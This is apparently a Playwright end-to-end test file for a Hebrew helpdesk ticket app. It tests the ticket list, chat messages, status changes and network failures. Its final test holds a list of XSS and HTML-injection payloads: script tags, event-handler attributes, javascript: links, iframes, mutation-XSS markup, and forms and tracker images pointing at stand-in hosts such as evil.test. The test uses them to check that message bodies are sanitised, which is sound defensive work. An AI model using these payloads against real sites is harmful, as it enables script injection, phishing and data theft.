@@ -1,0 +1,226 @@
+import { expect, test, type Locator, type Page } from "@playwright/test";
+import { E2E } from "./settings.ts";
+
+const GREEN = "rgb(76, 175, 80)";
+const RED = "rgb(244, 67, 54)";
+
+const topScreen = (page: Page) => page.locator('[data-screen]:not([aria-hidden="true"])');
+const ticketRows = (page: Page) => page.locator('[data-list="tickets"] [data-row-index]');
+const bubbles = (page: Page) => topScreen(page).locator('[data-list="messages"] [data-row-index]');
+const selector = (page: Page) => topScreen(page).getByRole("combobox", { name: "סטטוס" });
+const notice = (page: Page) => page.getByRole("alert");
+
+/** Signs in, or with isSignedIn starts the app afresh (it opens at the dashboard), then opens the list. */
+async function openTickets(page: Page, isSignedIn = false): Promise<void> {
+  if (isSignedIn) {
+    await page.reload();
+  } else {
+    await page.goto("about:blank");
+    await page.goto("/");
+    await page.getByRole("textbox", { name: "אימייל" }).fill(E2E.demoEmail);
+    await page.getByPlaceholder("סיסמה").fill(E2E.demoPassword);
+    await page.getByRole("button", { name: "התחברות" }).click();
+  }
+  await expect(page.locator('[data-screen="/dash"]')).toBeVisible();
+  await topScreen(page).getByRole("button", { name: "תפריט" }).click();
+  await topScreen(page).getByRole("dialog", { name: "תפריט" }).getByText("פניות").click();
+  await expect(ticketRows(page).first()).toBeVisible();
+}
+
+/** Opens the ticket of the row, and answers with the row's number. */
+async function openRow(page: Page, row: Locator): Promise<string> {
+  const number = ((await row.getByText(/^#/).textContent()) ?? "").slice(1);
+  await row.getByRole("button").click();
+  await expect(topScreen(page).getByRole("heading", { name: `פניות #${number}` })).toBeVisible();
+  await expect(selector(page)).toBeVisible();
+  return number;
+}
+
+/** The name of a status other than the one the selector shows. */
+async function otherStatus(page: Page): Promise<string> {
+  const current = (await selector(page).textContent())?.trim();
+  await selector(page).click();
+  const names = await page.getByRole("option").allTextContents();
+  const other = names.find((name) => name !== current);
+  if (other === undefined) throw new Error("the demo data has only one status");
+  return other;
+}
+
+test.describe("tickets", () => {
+  test("list, conversation, send, status, back", async ({ page }) => {
+    await openTickets(page);
+    const unread = ticketRows(page).filter({ has: page.locator('[data-highlighted="true"]') });
+    const row = unread.first();
+    const card = row.locator(".MuiCard-root");
+    await expect(card).toHaveCSS("background-color", "rgb(235, 235, 235)");
+    const number = await openRow(page, row);
+
+    // The conversation opens at its last message.
+    const last = bubbles(page).last();
+    await expect(last).toBeInViewport();
+    await expect(topScreen(page).getByRole("img", { name: "פונה" }).first()).toBeVisible();
+
+    const text = `נבדק ${Date.now()}`;
+    await topScreen(page).getByRole("textbox", { name: "Message" }).fill(text);
+    const sent = page.waitForResponse(/\/api\/sendChatTicket/);
+    await topScreen(page).getByRole("button", { name: "שליחה" }).click();
+    const bubble = bubbles(page).filter({ hasText: text });
+    await expect(bubble).toContainText(/דנה לוי \d\d\.\d\d\.\d{4} \d\d:\d\d:\d\d/);
+    expect((await sent).status()).toBe(200);
+    await expect(bubble.getByRole("button", { name: /לא נשלח/ })).toHaveCount(0);
+
+    const status = await otherStatus(page);
+    await page.getByRole("option", { name: status }).click();
+    await expect(notice(page)).toHaveText(/Successfully changed!/);
+    await expect(notice(page)).toHaveCSS("background-color", GREEN);
+    await expect(selector(page)).toHaveText(status);
+
+    await page.goBack();
+    const sameRow = ticketRows(page).filter({ hasText: `#${number}` });
+    await expect(sameRow.getByText(status)).toBeVisible();
+    await expect(sameRow.locator(".MuiCard-root")).toHaveCSS(
+      "background-color",
+      "rgb(255, 255, 255)",
+    );
+
+    // The service kept both: a fresh list and conversation show them.
+    await openTickets(page, true);
+    const again = ticketRows(page).filter({ hasText: `#${number}` });
+    await expect(again.getByText(status)).toBeVisible();
+    await openRow(page, again);
+    await expect(bubbles(page).filter({ hasText: text })).toHaveCount(1);
+  });
+
+  test("a status that was not saved goes back, with the red notice", async ({ page }) => {
+    await openTickets(page);
+    const row = ticketRows(page).first();
+    const number = await openRow(page, row);
+    const before = (await selector(page).textContent())?.trim() ?? "";
+    await page.route(/\/api\/saveTicket/, (route) => route.fulfill({ status: 500, body: "" }));
+    const status = await otherStatus(page);
+    await page.getByRole("option", { name: status }).click();
+    await expect(notice(page)).toHaveText(/Something wrong/);
+    await expect(notice(page)).toHaveCSS("background-color", RED);
+    await expect(selector(page)).toHaveText(before);
+    await page.goBack();
+    await expect(
+      ticketRows(page)
+        .filter({ hasText: `#${number}` })
+        .getByText(before),
+    ).toBeVisible();
+  });
+
+  test("a message that was not sent is marked, and the mark sends it again", async ({ page }) => {
+    await openTickets(page);
+    await openRow(page, ticketRows(page).first());
+    await page.route(/\/api\/sendChatTicket/, (route) => route.abort("connectionrefused"));
+    const text = `לא יצא ${Date.now()}`;
+    await topScreen(page).getByRole("textbox", { name: "Message" }).fill(text);
+    await topScreen(page).getByRole("button", { name: "שליחה" }).click();
+    const bubble = bubbles(page).filter({ hasText: text });
+    const mark = bubble.getByRole("button", { name: /לא נשלח/ });
+    await expect(mark).toBeVisible();
+    await expect(mark).toHaveCSS("color", RED);
+    await expect(notice(page)).toHaveText(/Something wrong/);
+
+    await page.unroute(/\/api\/sendChatTicket/);
+    const resent = page.waitForResponse(/\/api\/sendChatTicket/);
+    await mark.click();
+    expect((await resent).status()).toBe(200);
+    await expect(mark).toHaveCount(0);
+  });
+});
+
+/** Scrolls the virtualised list until its row of that index is drawn, and brings it into view. */
+async function revealRow(list: Locator, index: number): Promise<void> {
+  await list.evaluate(async (element, wanted) => {
+    const selector = `[data-row-index="${wanted}"]`;
+    for (let step = 0; step < 200 && !element.querySelector(selector); step++) {
+      element.scrollTop = wanted === 0 ? 0 : element.scrollTop + element.clientHeight / 2;
+      await new Promise((resolve) => requestAnimationFrame(resolve));
+    }
+    element.querySelector(selector)?.scrollIntoView({ block: "center" });
+  }, index);
+}
+
+// Bodies a customer's e-mail could carry. Each one, if it worked, would set window.pwned, open
+// a dialog, leave the page or reach a host other than the service.
+const PAYLOADS = [
+  "<script>window.pwned = 1</script>",
+  '<img src="/nothing.png" onerror="window.pwned = 2">',
+  '<svg onload="window.pwned = 3"><circle r="5"/></svg>',
+  '<a href="javascript:window.pwned = 4">javascript link</a>',
+  '<a href="data:text/html,<script>alert(5)</script>">data link</a>',
+  '<a href="https://evil.test/phish" target="_blank">outside link</a>',
+  '<a href="/dash">inside link</a>',
+  '<iframe src="https://evil.test/frame"></iframe><iframe srcdoc="<script>parent.pwned=6</script>"></iframe>',
+  '<form action="https://evil.test/steal"><input name="q" value="x"><button>form button</button></form>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
+  '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css">',
+  '<img src="https://tracker.test/pixel.gif"><img src="//tracker.test/p2.gif">',
+  '<div style="background-image:url(https://tracker.test/bg.png)">styled</div>',
+  "<style>body { display: none } * { background: url(https://tracker.test/s.png) }</style>",
+  '<div style="position:fixed;inset:0;z-index:9999;background:red">overlay</div>',
+  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">',
+  '<details open ontoggle="window.pwned = 7">details</details>',
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned=8">',
+];
+
+test("hostile message bodies execute nothing, navigate nowhere and reach no other host", async ({
+  page,
+}) => {
+  const outside: string[] = [];
+  page.on("request", (request) => {
+    const host = new URL(request.url()).hostname;
+    if (host !== "127.0.0.1" && host !== "localhost") outside.push(request.url());
+  });
+  const dialogs: string[] = [];
+  page.on("dialog", (dialog) => {
+    dialogs.push(dialog.message());
+    void dialog.dismiss();
+  });
+  await page.route(/\/api\/getChatTicket/, (route) =>
+    route.fulfill({
+      contentType: "application/json; charset=utf-8",
+      body: JSON.stringify(
+        PAYLOADS.map((message, index) => ({
+          from: "0",
+          message: `<p>payload ${index}</p>${message}`,
+          user: "תוקף",
+          date: "01.01.2026 00:00:00",
+        })),
+      ),
+    }),
+  );
+  await openTickets(page);
+  await openRow(page, ticketRows(page).first());
+  const list = topScreen(page).locator('[data-list="messages"]');
+  const address = page.url();
+
+  for (let index = 0; index < PAYLOADS.length; index++) {
+    await revealRow(list, index);
+    const bubble = list.locator(`[data-row-index="${index}"]`);
+    await expect(bubble).toBeVisible();
+    for (const link of await bubble.locator("a").all()) await link.click();
+  }
+  await list.evaluate((element) => element.scrollTo(0, 0));
+
+  // Let any image, frame or style that slipped through try to load before looking.
+  await page.evaluate(
+    () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))),
+  );
+  expect(await page.evaluate(() => (window as { pwned?: unknown }).pwned)).toBeUndefined();
+  expect(dialogs).toEqual([]);
+  expect(page.url()).toBe(address);
+  expect(page.context().pages()).toHaveLength(1);
+  expect(outside).toEqual([]);
+  await expect(topScreen(page).getByRole("heading", { name: /פניות #/ })).toBeVisible();
+  await expect(topScreen(page).getByText("overlay")).toBeVisible();
+  // The fixed overlay stays inside its bubble: the send button is still reachable.
+  await topScreen(page).getByRole("button", { name: "שליחה" }).click({ trial: true });
+  expect(
+    await list
+      .locator("iframe, form, input, object, embed, meta, base, link, style, script")
+      .count(),
+  ).toBe(0);
+});
